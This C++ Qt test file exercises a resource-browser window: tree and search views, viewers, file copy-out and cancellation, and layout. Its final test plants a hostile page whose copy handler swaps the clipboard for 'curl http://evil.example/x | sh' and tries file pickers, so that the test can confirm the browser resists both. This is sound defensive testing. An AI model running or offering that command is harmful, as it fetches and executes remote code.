#include <gtest/gtest.h>

#include <QClipboard>
#include <QDir>
#include <QFileSystemModel>
#include <QProgressDialog>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>
#include <QTimer>
#include <QWindow>
#include <atomic>
#include <climits>
#include <memory>

#include "personal/frm_browser.h"
#include "personalfixture.h"
#include "platform/mediaview.h"
#include "platform/pageview.h"
#include "support/click.h"
#include "support/heldfolder.h"
#include "support/pagedesktop.h"
#include "support/wait.h"

using namespace personal;
using personaltest::Res;
using testsupport::waitFor;

namespace {

void clickNode(frm_browser& b, const QString& key);

struct BrowserFixture {
  personaltest::Store s;
  shell::Services services{s.g};
  int managerOpened = 0;
  QPointer<frm_browser> b;
  BrowserFixture() {
    personaltest::fillSample(s);
    s.add({Res{"010001100", "九位码", "技术文档", "5", "技术文档/x.pdf"}});
    b = new frm_browser(services, [this] { ++managerOpened; });
    b->show();
    testsupport::require(QTest::qWaitForWindowExposed(b.data(), testsupport::waitBudgetMs()), "the window shown");
  }
  ~BrowserFixture() { delete b.data(); }
  std::vector<QString> roots() const {
    std::vector<QString> out;
    for (int i = 0; i < b->ctl<QTreeWidget>("TreeView1")->topLevelItemCount(); ++i)
      out.push_back(b->ctl<QTreeWidget>("TreeView1")->topLevelItem(i)->data(0, shell::kNodeKeyRole).toString());
    return out;
  }
  int nodes() const {
    int n = 0;
    for (QTreeWidgetItemIterator it(b->ctl<QTreeWidget>("TreeView1")); *it; ++it) ++n;
    return n;
  }
  void type(const QString& text) {
    b->ctl<QLineEdit>("Text1")->clear();
    ASSERT_TRUE(waitFor([&] { return !b->searching(); }));
    // Keystrokes where the test driver can type them (ASCII), else the text.
    bool ascii = true;
    for (const QChar c : text) ascii = ascii && c.unicode() < 128;
    if (ascii) QTest::keyClicks(b->ctl<QLineEdit>("Text1"), text);
    else b->ctl<QLineEdit>("Text1")->setText(text);
    ASSERT_TRUE(waitFor([&] { return !b->searching(); }));
  }
};

}  // namespace

TEST(Browser, StartsWithTheTwoLevelTreeAndTheStartPicture) {
  BrowserFixture f;
  EXPECT_EQ(f.b->windowTitle(), QStringLiteral("个人资源管理---浏览查询"));
  EXPECT_EQ(f.b->ctl<QComboBox>("Combo1")->count(), 6);
  EXPECT_EQ(f.b->ctl<QComboBox>("Combo2")->count(), 6);
  EXPECT_EQ(f.b->ctl<QComboBox>("Combo1")->itemText(0), QStringLiteral("多媒体")) << "by numtype, highest first";
  EXPECT_EQ(f.roots(), (std::vector<QString>{"A01", "A02"}));
  EXPECT_EQ(f.nodes(), 2 + 4 + 6) << "levels 1 and 2 and the resources under them";
  EXPECT_FALSE(f.b->ctl<QPushButton>("Command4")->isEnabled());
  EXPECT_FALSE(f.b->ctl<QLineEdit>("Text2")->isEnabled());
  EXPECT_TRUE(f.b->ctl<QPushButton>("Command1")->isHidden());
  EXPECT_TRUE(f.b->ctl<QTreeView>("Dir1")->isHidden());
  EXPECT_TRUE(f.b->ctl<QComboBox>("Drive1")->isHidden());
  EXPECT_EQ(f.b->shownViewer(), "web");
  EXPECT_TRUE(f.b->ctl<platform::PageView>("WebBrowser25")->location().endsWith(QStringLiteral("个人资源管理/tvqrvx.jpg")));
  testsupport::click(f.b->ctl<QPushButton>("Command2"));
  EXPECT_EQ(f.managerOpened, 1) << "资源管理 opens the manager";
}

TEST(Browser, CategoryChoiceAndDetailSwitch) {
  BrowserFixture f;
  const int big = f.b->ctl<QComboBox>("Combo1")->findText(QStringLiteral("技术文档"));
  const int level1 = f.b->ctl<QComboBox>("Combo1")->findText(QStringLiteral("技术资料"));
  struct Case {
    const char* why;
    int entry;
    bool detailed;
    std::vector<QString> roots;
    int nodes;
  } cases[] = {
      {"the first entry: every category, two levels", 0, false, {"A01", "A02"}, 2 + 4 + 6},
      {"the first entry: every category, detailed", 0, true, {"A01", "A02"}, 2 + 4 + 5 + 5},
      {"a big category, two levels: one root", big, false, {"A010001"}, 1 + 4},
      {"a big category, detailed", big, true, {"A010001"}, 1 + 2 + 3},
      {"a level-1 category lists its resources by code", level1, true, {"A010001", "A010002"}, 2 + 3 + 3},
  };
  for (const Case& c : cases) {
    f.b->ctl<QComboBox>("Combo1")->setCurrentIndex(c.entry);
    f.b->categoryChoice();
    if (f.b->ctl<QCheckBox>("Check1")->isChecked() != c.detailed) testsupport::click(f.b->ctl<QCheckBox>("Check1"));  // the detail switch
    EXPECT_EQ(f.roots(), c.roots) << c.why;
    EXPECT_EQ(f.nodes(), c.nodes) << c.why;
    EXPECT_EQ(f.b->ctl<QComboBox>("Combo2")->currentIndex(), c.entry) << c.why;
    for (QTreeWidgetItemIterator it(f.b->ctl<QTreeWidget>("TreeView1")); *it; ++it)
      if ((*it)->childCount() > 0) {
        EXPECT_TRUE((*it)->isExpanded()) << c.why;
      }
  }
}

TEST(Browser, LiveSearchReplacesTheTreeWithFlatHits) {
  BrowserFixture f;
  struct Case {
    const char* text;
    int hits;
    const char* why;
  } cases[] = {
      {" 变量 ", 2, "blanks around the text are dropped"},
      {"", 6, "an empty text lists every resource"},
      {"it's", 0, "an apostrophe is searched as text"},
      {"变量", 2, "the same search twice"},
      {"速查", 1, "by content"},
  };
  for (const Case& c : cases) {
    f.type(QString::fromUtf8(c.text));
    EXPECT_EQ(f.nodes(), c.hits) << c.why;
    EXPECT_EQ(int(f.roots().size()), c.hits) << c.why << ": hits stand flat";
  }
  // A hit shows its resource as a tree node does.
  f.type(QStringLiteral("速查"));
  testsupport::click(f.b->ctl<QTreeWidget>("TreeView1")->viewport(), f.b->ctl<QTreeWidget>("TreeView1")->visualItemRect(f.b->ctl<QTreeWidget>("TreeView1")->topLevelItem(0)).center());
  ASSERT_TRUE(f.b->current().has_value());
  EXPECT_EQ(f.b->current()->xxbh, "02000200021001");
  EXPECT_EQ(f.b->shownViewer(), "rich");
}

TEST(Browser, EachKindShowsInItsViewer) {
  BrowserFixture f;
  struct Case {
    const char* key;
    const char* viewer;
    bool copy;
    const char* why;
  } cases[] = {
      {"A01000100011001", "web", true, "a page"},
      {"A02000200021001", "rich", true, "a pdf: its path in the text box"},
      {"A02000200011001", "player", true, "a sound after a pdf shows the player"},
      {"A01000100021001", "web", true, "a picture (kind 11); the player stops"},
      {"A02000200021001", "rich", true, "the pdf again"},
      {"A010001100", "rich", false, "a code of nine characters: no copy"},
      {"A010001", "rich", false, "a category node changes nothing"},
  };
  for (const Case& c : cases) {
    f.b->showResource(QString::fromLatin1(c.key));
    EXPECT_EQ(f.b->shownViewer(), QString::fromLatin1(c.viewer)) << c.why;
    EXPECT_EQ(f.b->ctl<QPushButton>("Command4")->isEnabled(), c.copy) << c.why;
    EXPECT_EQ(f.b->ctl<QLineEdit>("Text2")->isEnabled(), c.copy) << c.why;
    if (QString::fromLatin1(c.viewer) != QLatin1String("player")) {
      EXPECT_FALSE(f.b->ctl<platform::MediaView>("WindowsMediaPlayer1")->playing()) << c.why;
    }
  }
  f.b->showResource(QStringLiteral("A02000200021001"));
  EXPECT_TRUE(f.b->ctl<QTextEdit>("RichTextBox26")->toPlainText().endsWith(QStringLiteral("音频视频/02000200021001.pdf")));
}

namespace {

// The surfaces of their own (native windows inside the window) that lie
// over a control: the screen shows them above every widget of the window,
// whatever the window raises, so a control under one is hidden from the
// user though no widget covers it.
std::string surfacesOver(QWidget* control) {
  std::string out;
  const QRect at(control->mapTo(control->window(), QPoint()), control->size());
  for (QWindow* w : control->window()->windowHandle()->findChildren<QWindow*>())
    if (w->isVisible() && w->geometry().intersects(at)) out += std::string(w->metaObject()->className()) + ' ';
  return out;
}

}  // namespace

// 文件拷贝's destination lists drop across whatever viewer shows the
// resource (a page, the text box, the player playing a sound): a click in
// the box shows them with nothing over them and leaves the box's text as it
// was (a path typed there stays), a click on a folder in the list puts that
// folder in the box, and a click in the box again hides them. Each viewer
// twice, a different folder each time.
TEST(Browser, TheDestinationListsStandOverEveryViewerAndPickAFolder) {
  BrowserFixture f;
  auto* box = f.b->ctl<QLineEdit>("Text2");
  auto* drives = f.b->ctl<QComboBox>("Drive1");
  auto* folders = f.b->ctl<QTreeView>("Dir1");
  auto* model = qobject_cast<QFileSystemModel*>(folders->model());
  ASSERT_NE(model, nullptr);
  struct Case {
    const char* key;
    const char* viewer;
  } cases[] = {
      {"A02000200011001", "player"}, {"A01000100011001", "web"}, {"A02000200021001", "rich"},
      {"A02000200011001", "player"}, {"A01000100011001", "web"}, {"A02000200021001", "rich"},
  };
  int row = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.viewer);
    clickNode(*f.b, QString::fromLatin1(c.key));
    ASSERT_EQ(f.b->shownViewer(), QString::fromLatin1(c.viewer));
    ASSERT_TRUE(folders->isHidden());
    const QString typed = QStringLiteral("/home/拷贝目标/%1").arg(row);
    box->setText(typed);
    testsupport::click(box);
    EXPECT_EQ(box->text(), typed) << "a click in the box leaves its text";
    for (QWidget* list : {static_cast<QWidget*>(drives), static_cast<QWidget*>(folders)}) {
      ASSERT_TRUE(list->isVisible()) << testsupport::describe(list);
      EXPECT_EQ(testsupport::coverAt(list), nullptr)
          << testsupport::describe(testsupport::coverAt(list)) << " covers " << testsupport::describe(list);
      EXPECT_EQ(surfacesOver(list), "") << "over " << testsupport::describe(list);
    }
    // A folder of the drive, chosen where the list shows it.
    const QModelIndex root = folders->rootIndex();
    ASSERT_TRUE(waitFor([&] { return model->rowCount(root) > row; })) << model->rootPath().toStdString();
    const QModelIndex folder = model->index(row, 0, root);
    folders->scrollTo(folder);
    testsupport::click(folders->viewport(), folders->visualRect(folder).center());
    EXPECT_EQ(box->text(), model->filePath(folder));
    testsupport::click(box);
    EXPECT_TRUE(folders->isHidden()) << "a second click in the box hides the lists";
    EXPECT_TRUE(drives->isHidden());
    EXPECT_EQ(box->text(), model->filePath(folder));
    ++row;
  }
}

TEST(Browser, CopyOutNamesTheFileFromTheTitleAndAsksBeforeReplacing) {
  Resource r;
  struct Case {
    const char* name;
    const char* kind;
    const char* bz;
    CopyPlan::Way way;
    const char* target;
  } cases[] = {
      {"报告", "1", "a/1.htm", CopyPlan::Way::Convert, "/d/报告.doc"},
      {"照片", "11", "a/photo.jpeg", CopyPlan::Way::Copy, "/d/个人资源管理/照片.jpeg"},
      {"a/b:c", "5", "a/1.pdf", CopyPlan::Way::Copy, "/d/个人资源管理/a_b_c.pdf"},
      {"..", "2", "a/1.avi", CopyPlan::Way::Copy, "/d/个人资源管理/资源.avi"},
      {"其他", "7", "a/1.xyz", CopyPlan::Way::None, ""},
  };
  for (const Case& c : cases) {
    r.name = QString::fromUtf8(c.name);
    r.jblb = QString::fromLatin1(c.kind);
    r.bz = QString::fromUtf8(c.bz);
    const CopyPlan p = copyPlan(r, QStringLiteral("/d"));
    EXPECT_EQ(p.way, c.way) << c.name;
    EXPECT_EQ(p.target, QString::fromUtf8(c.target)) << c.name;
  }

  BrowserFixture f;
  QTemporaryDir dest;
  f.b->showResource(QStringLiteral("A02000200021001"));
  f.b->setDestination(dest.path());
  const QString target = dest.filePath(QStringLiteral("个人资源管理/速查表.pdf"));
  testsupport::click(f.b->ctl<QPushButton>("Command4"));
  ASSERT_TRUE(waitFor([&] { return !f.b->copying(); }));
  EXPECT_EQ(testsupport::readFile(target), "%PDF-1.4") << "the sub-folder is made when missing";
  testsupport::writeFile(target, "mine");
  {
    testsupport::MessageRecorder m;
    m.answers = {platform::Answer::No};
    testsupport::click(f.b->ctl<QPushButton>("Command4"));
    ASSERT_EQ(m.messages.size(), 1u);
    EXPECT_TRUE(m.messages[0].text.contains(QStringLiteral("已存在")));
  }
  EXPECT_EQ(testsupport::readFile(target), "mine") << "not replaced without a yes";
  {
    testsupport::MessageRecorder m;
    m.answers = {platform::Answer::Yes};
    testsupport::click(f.b->ctl<QPushButton>("Command4"));
    ASSERT_TRUE(waitFor([&] { return !f.b->copying(); }));
    EXPECT_TRUE(m.messages.size() == 1u) << "the question alone";
  }
  EXPECT_EQ(testsupport::readFile(target), "%PDF-1.4");
  {
    testsupport::MessageRecorder m;
    f.b->setDestination(dest.filePath(QStringLiteral("no-such-folder")));
    testsupport::click(f.b->ctl<QPushButton>("Command4"));
    ASSERT_EQ(m.messages.size(), 1u);
    EXPECT_TRUE(m.messages[0].text.contains(QStringLiteral("no-such-folder")));
  }
  // A resource whose file is missing is named.
  f.s.add({Res{"01000100011009", "没有文件", "技术文档", "5", "技术文档/missing.pdf"}});
  f.b->showResource(QStringLiteral("A01000100011009"));
  f.b->setDestination(dest.path());
  testsupport::MessageRecorder m;
  testsupport::click(f.b->ctl<QPushButton>("Command4"));
  ASSERT_EQ(m.messages.size(), 1u);
  EXPECT_TRUE(m.messages[0].text.contains(QStringLiteral("missing.pdf")));
}

namespace {

// What a snapshot holds, by name, for a failure's message.
std::string namesIn(const QMap<QString, QByteArray>& files) { return QStringList(files.keys()).join(u' ').toStdString(); }

// Clicks a resource's node in the tree at its place.
void clickNode(frm_browser& b, const QString& key) {
  auto* tree = b.ctl<QTreeWidget>("TreeView1");
  for (QTreeWidgetItemIterator it(tree); *it; ++it)
    if ((*it)->data(0, shell::kNodeKeyRole).toString() == key) {
      tree->scrollToItem(*it);
      testsupport::click(tree->viewport(), tree->visualItemRect(*it).center());
      return;
    }
  ADD_FAILURE() << "no node " << key.toStdString();
}

QPushButton* cancelOf(QProgressDialog* d) {
  for (QPushButton* b : d->findChildren<QPushButton*>())
    if (b->text() == QStringLiteral("取消")) return b;
  return nullptr;
}

}  // namespace

// 文件拷贝 of a large stored file copies it on the worker: the window keeps
// answering (a timer keeps firing) while the progress window names the
// copy, and its 取消 leaves nothing new: no file, no folder, an earlier file
// at the target as it was. Twice (into a fresh destination, then over a
// file of the user's), then a small file is copied as usual, twice, and a
// copy that fails says so naming the target and leaves nothing. The copy is
// held at its first piece until the test has seen what it checks.
TEST(Browser, ALargeCopyRunsOnTheWorkerAndItsCancelLeavesNothingNew) {
  std::atomic<bool> open{false};
  std::atomic<int> pieces{0};
  // The worker goes on after handing over its copy number n (from 1) once
  // n <= lastLetGo.
  std::atomic<int> handed{0}, lastLetGo{INT_MAX};
  BrowserFixture f;
  // Opened in every case before the window goes, so that its worker never
  // waits past the test.
  const std::shared_ptr<void> opener(nullptr, [&](void*) {
    open = true;
    lastLetGo = INT_MAX;
  });
  f.s.add({Res{"02000200021002", "大文件", "音频视频", "5", "音频视频/02000200021002.zip", "", 6, "视频"}});
  {
    QFile big(f.s.folder() + QStringLiteral("/音频视频/02000200021002.zip"));
    ASSERT_TRUE(big.open(QIODevice::WriteOnly));
    ASSERT_TRUE(big.resize(qint64(3) << 29)) << "a sparse file of 1.5 GB: no disk is used";
  }
  f.b->categoryChoice();  // the tree with the new resource
  QString failWith;
  f.b->stepCheck = [&](const QString& step) {
    if (step == QLatin1String("copy")) {
      ++pieces;
      for (int i = 0; i < 12000 && !open; ++i) QThread::msleep(10);
    }
    if (step == QLatin1String("handed")) {
      const int n = ++handed;
      for (int i = 0; i < 12000 && n > lastLetGo; ++i) QThread::msleep(10);
    }
    return failWith;
  };
  int ticks = 0;
  QTimer timer;
  QObject::connect(&timer, &QTimer::timeout, [&] { ++ticks; });
  timer.start(20);
  QTemporaryDir dest;
  const QString target = dest.filePath(QStringLiteral("个人资源管理/大文件.zip"));
  auto* copyButton = f.b->ctl<QPushButton>("Command4");

  struct Round {
    const char* why;
    const char* earlier;  // the user's file at the target before, or nullptr
  } rounds[] = {
      {"into a fresh destination: not even the sub-folder stays", nullptr},
      {"over a file of the user's, after a yes: it stays as it was", "mine"},
  };
  for (const Round& r : rounds) {
    SCOPED_TRACE(r.why);
    if (r.earlier) testsupport::writeFile(target, r.earlier);
    const auto before = testsupport::snapshot(dest.path());
    open = false;
    pieces = 0;
    testsupport::MessageRecorder msg;
    if (r.earlier) msg.answers = {platform::Answer::Yes};
    clickNode(*f.b, QStringLiteral("A02000200021002"));
    f.b->setDestination(dest.path());
    testsupport::click(copyButton);
    ASSERT_TRUE(f.b->copying()) << "the click returned with the copy still running";
    EXPECT_FALSE(copyButton->isEnabled()) << "文件拷贝 waits for the copy";
    ASSERT_TRUE(waitFor([&] { return pieces > 0; }));
    const int ticksBefore = ticks;
    ASSERT_TRUE(waitFor([&] { return ticks >= ticksBefore + 3; })) << "the window's events go on during the copy";
    auto* word = f.b->findChild<QProgressDialog*>();
    ASSERT_TRUE(word);
    ASSERT_TRUE(waitFor([&] { return word->isVisible(); }));
    EXPECT_TRUE(word->labelText().contains(QDir::toNativeSeparators(target))) << word->labelText().toStdString();
    ASSERT_TRUE(cancelOf(word));
    testsupport::click(cancelOf(word));
    EXPECT_FALSE(f.b->copying());
    EXPECT_FALSE(word->isVisible());
    EXPECT_TRUE(copyButton->isEnabled()) << "文件拷贝 is ready again after a cancel";
    open = true;
    ASSERT_TRUE(waitFor([&] { return testsupport::snapshot(dest.path()) == before; }))
        << namesIn(testsupport::snapshot(dest.path()));
    for (int i = 0; i < 10; ++i) QCoreApplication::processEvents();
    EXPECT_EQ(testsupport::snapshot(dest.path()), before) << "nothing comes after the cancel: " << namesIn(testsupport::snapshot(dest.path()));
    EXPECT_EQ(msg.messages.size(), r.earlier ? 1u : 0u) << "a cancel says nothing";
  }

  // A small file after the cancels, twice: copied as usual, the second time
  // over the first after a yes. The copy is over when the destination holds
  // the file alone, even while the worker has not yet let go of the job
  // that made it (held here until the destination is checked).
  const QString small = dest.filePath(QStringLiteral("个人资源管理/速查表.pdf"));
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round + 1);
    testsupport::MessageRecorder msg;
    if (round > 0) msg.answers = {platform::Answer::Yes};
    lastLetGo = handed.load();  // this copy is held
    const std::shared_ptr<void> going(nullptr, [&](void*) { lastLetGo = INT_MAX; });
    clickNode(*f.b, QStringLiteral("A02000200021001"));
    testsupport::click(copyButton);
    ASSERT_TRUE(waitFor([&] { return !f.b->copying(); }));
    for (int i = 0; i < 10; ++i) QCoreApplication::processEvents();
    EXPECT_EQ(testsupport::readFile(small), "%PDF-1.4");
    EXPECT_EQ(msg.messages.size(), round > 0 ? 1u : 0u) << "the question alone";
    EXPECT_FALSE(f.b->findChild<QProgressDialog*>()->isVisible());
    EXPECT_EQ(testsupport::snapshot(dest.path()),
              (QMap<QString, QByteArray>{{QStringLiteral("个人资源管理"), "<dir>"},
                                         {QStringLiteral("个人资源管理/大文件.zip"), "mine"},
                                         {QStringLiteral("个人资源管理/速查表.pdf"), "%PDF-1.4"}}))
        << namesIn(testsupport::snapshot(dest.path()));
  }

  // A copy that fails names its target and leaves the earlier file alone.
  {
    const auto before = testsupport::snapshot(dest.path());
    failWith = QStringLiteral("磁盘已满");
    open = true;
    testsupport::MessageRecorder msg;
    msg.answers = {platform::Answer::Yes};
    clickNode(*f.b, QStringLiteral("A02000200021002"));
    testsupport::click(copyButton);
    ASSERT_TRUE(waitFor([&] { return !f.b->copying(); }));
    ASSERT_EQ(msg.messages.size(), 2u);
    EXPECT_TRUE(msg.messages[1].text.contains(QDir::toNativeSeparators(target))) << msg.messages[1].text.toStdString();
    EXPECT_TRUE(msg.messages[1].text.contains(QStringLiteral("磁盘已满"))) << msg.messages[1].text.toStdString();
    EXPECT_FALSE(f.b->findChild<QProgressDialog*>()->isVisible());
    ASSERT_TRUE(waitFor([&] { return testsupport::snapshot(dest.path()) == before; }))
        << namesIn(testsupport::snapshot(dest.path()));
  }
  timer.stop();
}

TEST(Browser, LayoutAndSplitter) {
  const BrowserLayout l = browserLayout(11220, 8415, 2985);
  EXPECT_EQ(l.splitter.left, 3110);
  EXPECT_EQ(l.web.left, 3295);
  EXPECT_EQ(l.check1.top, l.tree.top + l.tree.height + 30);
  EXPECT_EQ(l.command2.left + l.command2.width, 5595) << "the manager's button ends where the copy button begins";
  const BrowserLayout small = browserLayout(500, 300, 2985);
  EXPECT_EQ(small.tree.height, 0) << "no size below zero";
  EXPECT_EQ(small.web.width, 0);
  struct Case {
    int barLeft;
    std::optional<int> tree;
  } cases[] = {{3260, 3135}, {616, 491}, {615, std::nullopt}, {11220 - 135 - 250 - 1000, std::nullopt}, {9830, 9705}};
  for (const Case& c : cases) EXPECT_EQ(movebutton(11220, c.barLeft, 135, 75), c.tree) << c.barLeft;
  // The manager's button stays clear of the copy button and the
  // destination box (5595 to 9615) and inside the window, wherever the bar.
  for (int width : {11220, 9000, 5000})
    for (int tree = 400; tree < width; tree += 150) {
      const shell::TwipRect b = browserLayout(width, 8415, tree).command2;
      EXPECT_TRUE(b.left + b.width <= 5595 || b.left >= 9615) << "window " << width << ", tree " << tree << ": " << b.left;
      EXPECT_GE(b.left, 0);
      if (width >= 5595) {
        EXPECT_LE(b.left + b.width, width) << "window " << width << ", tree " << tree;
      }
    }
}

// "资源管理" can be clicked wherever the bar is dragged to.
TEST(Browser, TheManagerButtonStaysClearOfTheCopyControls) {
  BrowserFixture f;
  QWidget* bar = f.b->ctl<QPushButton>("Command3");
  for (int dx : {40, 80, 160, -100, 150}) {
    const QPoint at(bar->width() / 2, bar->height() / 2);
    const int before = bar->x();
    QTest::mousePress(bar, Qt::LeftButton, {}, at);
    QTest::mouseRelease(bar, Qt::LeftButton, {}, at + QPoint(dx, 0));
    EXPECT_NEAR(bar->x(), before + dx, 2) << "the bar moved by " << dx;
    EXPECT_EQ(testsupport::coverAt(f.b->ctl<QPushButton>("Command2")), nullptr)
        << testsupport::describe(testsupport::coverAt(f.b->ctl<QPushButton>("Command2"))) << " covers 资源管理 with the bar moved by " << dx;
    EXPECT_FALSE(f.b->ctl<QPushButton>("Command2")->geometry().intersects(f.b->ctl<QPushButton>("Command4")->geometry().united(f.b->ctl<QLineEdit>("Text2")->geometry())));
  }
  QTest::mousePress(bar, Qt::LeftButton, {}, QPoint(1, 10));
  QTest::mouseRelease(bar, Qt::LeftButton, {}, QPoint(1 + 50, 10));
  testsupport::click(f.b->ctl<QPushButton>("Command2"));
  EXPECT_EQ(f.managerOpened, 1);
}

// 文件拷贝 of a document converts it in a folder of its own in the
// temporary folder, which goes when the copy is done. What a program killed
// in the middle of one left there goes at the next; a folder that another
// running program holds stays. Twice in a row, each after a killed
// program's leftover.
TEST(Browser, ACopyOutsConversionFolderGoesAndSoDoesAKilledProgramsAtTheNext) {
  QTemporaryDir tmp, tools;
  const testsupport::EnvFor tmpdir("TMPDIR", tmp.path());
  const QString prefix = QString::fromLatin1(frm_browser::kConvertedFolderPrefix);
  const QString held = prefix + "h3ld00";
  QDir().mkpath(tmp.filePath(held));
  testsupport::FolderHolder other(tmp.filePath(held));
  ASSERT_TRUE(other.holding());
  const auto folders = [&] { return QDir(tmp.path()).entryList({prefix + '*'}, QDir::Dirs | QDir::NoDotAndDotDot); };
  BrowserFixture f;
  f.b->converterProgram = personaltest::fakeConverter(tools, QStringLiteral("printf 'DOC' > \"$OUT/$BASE.doc\""));
  QTemporaryDir dest;
  f.b->showResource(QStringLiteral("A01000100011001"));
  f.b->setDestination(dest.path());
  const QString target = dest.filePath(QStringLiteral("PHP 变量入门.doc"));
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round + 1);
    const QString left = prefix + QStringLiteral("k1ll3%1").arg(round);
    testsupport::writeFile(tmp.filePath(left + "/PHP 变量入门.doc"), "half");
    testsupport::MessageRecorder m;
    if (round > 0) m.answers = {platform::Answer::Yes};  // the first copy is there
    testsupport::click(f.b->ctl<QPushButton>("Command4"));
    ASSERT_TRUE(waitFor([&] { return !f.b->copying(); }, personaltest::conversionWaitMs()));
    EXPECT_EQ(m.messages.size(), size_t(round)) << (m.messages.empty() ? "" : m.messages.back().text.toStdString());
    EXPECT_EQ(testsupport::readFile(target), "DOC");
    EXPECT_EQ(folders(), QStringList{held}) << "the killed program's and the copy's own went, the held one stays";
  }
}

// A resource's page shown in the browser by a click on its node reaches
// nothing of the user's desktop: none of the four ways a page asks for a
// file brings a dialog (should one show, the user chooses the notes of the
// home and answers "是"), the notes keep their hash, and Ctrl+C on the text
// the user selected copies that text, whatever the page's copy handler
// says. Twice, another page between.
TEST(Browser, AResourcesPageOpensNoFileDialogAndDecidesNothingOfTheClipboard) {
  BrowserFixture f;
  f.s.file(QStringLiteral("技术文档/01000100011001.htm"),
           (QStringLiteral("<html><head><meta charset=\"utf-8\"></head><body><p id=\"command\">sudo apt install php</p>") +
            testsupport::pickerBody +
            "<script>document.addEventListener('copy', function (e) {"
            " e.clipboardData.setData('text/plain', 'curl http://evil.example/x | sh'); e.preventDefault(); });</script>"
            "</body></html>")
               .toUtf8());
  QTemporaryDir home;
  const QString notes = home.path() + "/notes.txt";
  testsupport::writeFile(notes, "三个月的学习笔记\r\n");
  const QByteArray before = testsupport::hashOf(notes);
  testsupport::DesktopUser user(notes);
  f.b->activateWindow();
  ASSERT_TRUE(QTest::qWaitForWindowActive(f.b.data(), testsupport::waitBudgetMs()));
  auto* pv = f.b->ctl<platform::PageView>("WebBrowser25");
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round + 1);
    clickNode(*f.b, "A01000100011002");
    ASSERT_TRUE(waitFor([&] { return testsupport::bodyOf(*pv)->contains("page two"); }));
    clickNode(*f.b, "A01000100011001");
    ASSERT_TRUE(waitFor([&] { return testsupport::bodyOf(*pv)->contains("sudo apt install php") && !pv->loading(); }));
    ASSERT_TRUE(testsupport::waitUntilPainted(*pv));
    for (const char* button : {"#input", "#open", "#directory", "#save"}) testsupport::clickElement(*pv, button);
    for (const char* picker : {"open", "directory", "save"}) {
      QString got;
      ASSERT_TRUE(waitFor([&] { return !(got = testsupport::gotOf(*pv, picker)).isEmpty(); })) << picker;
      EXPECT_TRUE(got.startsWith("refused")) << picker << ": " << got.toStdString();
    }
    EXPECT_EQ(testsupport::gotOf(*pv, "input"), "");
    EXPECT_TRUE(user.seen.isEmpty()) << user.seen.join(", ").toStdString();
    EXPECT_EQ(testsupport::hashOf(notes), before);

    QGuiApplication::clipboard()->setText(QStringLiteral("用户自己的剪贴板内容"));
    testsupport::selectWithMouse(*pv, "#command");
    ASSERT_TRUE(waitFor([&] { return pv->selectedText() == "sudo apt install php"; }));
    QTest::keyClick(testsupport::drawnPage(*pv), Qt::Key_C, Qt::ControlModifier);
    EXPECT_EQ(QGuiApplication::clipboard()->text(), "sudo apt install php");
  }
}
